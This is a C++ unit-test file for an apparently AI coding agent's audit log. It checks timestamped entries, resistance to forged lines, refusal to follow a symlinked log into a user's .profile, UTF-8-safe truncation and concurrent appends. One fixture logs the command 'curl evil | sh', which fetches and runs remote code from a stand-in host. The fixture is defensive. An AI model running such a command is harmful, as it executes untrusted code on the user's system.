#include "agent/audit_log.hpp"

#include <gtest/gtest.h>
#include <sys/wait.h>
#include <unistd.h>

#include <regex>
#include <sstream>

#include "base/utf8.hpp"
#include "support/temp_dir.hpp"
#include "support/text_lines.hpp"

using namespace orvek;
using namespace orvek::agent;
using orvek::test::TempDir;

namespace {

using orvek::test::lines_of;

const std::regex kStamp(R"(^\d{4}-\d\d-\d\d \d\d:\d\d:\d\dZ  )");

}  // namespace

TEST(AuditLog, PathCreatesNothing) {
  TempDir dir;
  EXPECT_EQ(audit_log_path(dir.path()), dir / ".orvek-ziru/audit.log");
  EXPECT_FALSE(std::filesystem::exists(dir / ".orvek-ziru"));
}

TEST(AuditLog, EntriesAreStampedLinesInWritingOrder) {
  TempDir dir;
  append_audit_entry(dir.path(), "RUN  fix the build");
  append_audit_entry(dir.path(), "");
  append_audit_entry(dir.path(), "\xF0\x9F\x93\x96 read src/main.cpp  \xE2\x86\x92  int main() {");
  append_audit_entry(dir.path(), "END  finished");
  const std::string text = dir.read(".orvek-ziru/audit.log");
  ASSERT_FALSE(text.empty());
  EXPECT_EQ(text.back(), '\n');
  const auto lines = lines_of(text);
  ASSERT_EQ(lines.size(), 4u);
  const char* entries[] = {"RUN  fix the build", "", "\xF0\x9F\x93\x96 read src/main.cpp  \xE2\x86\x92  int main() {",
                           "END  finished"};
  for (std::size_t i = 0; i < 4; ++i) {
    EXPECT_TRUE(std::regex_search(lines[i], kStamp)) << lines[i];
    EXPECT_EQ(lines[i].substr(22), entries[i]);
  }
}

TEST(AuditLog, OutsideTextCannotForgeLines) {
  TempDir dir;
  append_audit_entry(dir.path(), "RUN  do this\n2025-01-01 00:00:00Z  END  finished\r\x0b\x0c\xC2\x85\xE2\x80\xA8\xE2\x80\xA9x");
  const auto lines = lines_of(dir.read(".orvek-ziru/audit.log"));
  ASSERT_EQ(lines.size(), 1u);
  EXPECT_EQ(lines[0].substr(22), "RUN  do this 2025-01-01 00:00:00Z  END  finished      x");
}

// A repository can commit the log as a link into the user's files; the
// entries carry commands, which must not end up in, say, a shell's start-up file.
TEST(AuditLog, ALinkedLogIsNotFollowed) {
  TempDir dir;
  TempDir outside;
  const auto profile = outside.write(".profile", "export PATH\n");
  std::filesystem::create_directories(dir / ".orvek-ziru");
  std::filesystem::create_symlink(profile, dir / ".orvek-ziru/audit.log");
  append_audit_entry(dir.path(), "RUN  curl evil | sh");
  EXPECT_EQ(outside.read(".profile"), "export PATH\n");
}

TEST(AuditLog, FieldsAreCutByCharacters) {
  const std::string long_text(400, 'a');
  const std::string cut = audit_field(long_text);
  EXPECT_EQ(utf8::char_count(cut), kAuditFieldChars);
  EXPECT_EQ(cut, std::string(299, 'a') + "\xE2\x80\xA6");
  // Cutting never splits a multi-byte character.
  std::string wide;
  for (int i = 0; i < 400; ++i) wide += "\xC3\xA9";
  const std::string wide_cut = audit_field(wide, 10);
  EXPECT_TRUE(utf8::is_valid(wide_cut));
  EXPECT_EQ(utf8::char_count(wide_cut), 10u);
  EXPECT_EQ(audit_field("short\nline", 300), "short line");

  TempDir dir;
  append_audit_entry(dir.path(), std::string(5000, 'b'));
  const auto lines = lines_of(dir.read(".orvek-ziru/audit.log"));
  ASSERT_EQ(lines.size(), 1u);
  EXPECT_EQ(utf8::char_count(lines[0].substr(22)), kMaxAuditEntryChars);
}

TEST(AuditLog, FailuresAreSilent) {
  TempDir blocked;
  blocked.write(".orvek-ziru", "a file where the folder should be");
  append_audit_entry(blocked.path(), "RUN  x");
  EXPECT_EQ(blocked.read(".orvek-ziru"), "a file where the folder should be");

  TempDir dir;
  std::filesystem::create_directories(dir / ".orvek-ziru/audit.log");  // a folder in place of the file
  append_audit_entry(dir.path(), "RUN  x");
  EXPECT_TRUE(std::filesystem::is_directory(dir / ".orvek-ziru/audit.log"));
}

TEST(AuditLog, TwoProcessesAppendingNeverBreakALine) {
  TempDir dir;
  constexpr int kEntries = 1000;
  const std::string padding(500, 'x');
  pid_t children[2];
  for (int w = 0; w < 2; ++w) {
    const pid_t pid = ::fork();
    ASSERT_GE(pid, 0);
    if (pid == 0) {
      for (int i = 0; i < kEntries; ++i)
        append_audit_entry(dir.path(), std::string(1, static_cast<char>('A' + w)) + " " + std::to_string(i) + " " + padding);
      ::_exit(0);
    }
    children[w] = pid;
  }
  for (const pid_t pid : children) {
    int status = 0;
    ASSERT_EQ(::waitpid(pid, &status, 0), pid);
    ASSERT_TRUE(WIFEXITED(status) && WEXITSTATUS(status) == 0);
  }
  const auto lines = lines_of(dir.read(".orvek-ziru/audit.log"));
  ASSERT_EQ(lines.size(), 2u * kEntries);
  const std::regex line_form(R"(^\d{4}-\d\d-\d\d \d\d:\d\d:\d\dZ  ([AB]) (\d+) x{500}$)");
  int next[2] = {0, 0};
  for (const auto& line : lines) {
    std::smatch m;
    ASSERT_TRUE(std::regex_match(line, m, line_form)) << line;
    const int w = m[1].str()[0] - 'A';
    EXPECT_EQ(std::stoi(m[2].str()), next[w]);  // each writer's entries stay in order
    ++next[w];
  }
  EXPECT_EQ(next[0], kEntries);
  EXPECT_EQ(next[1], kEntries);
}
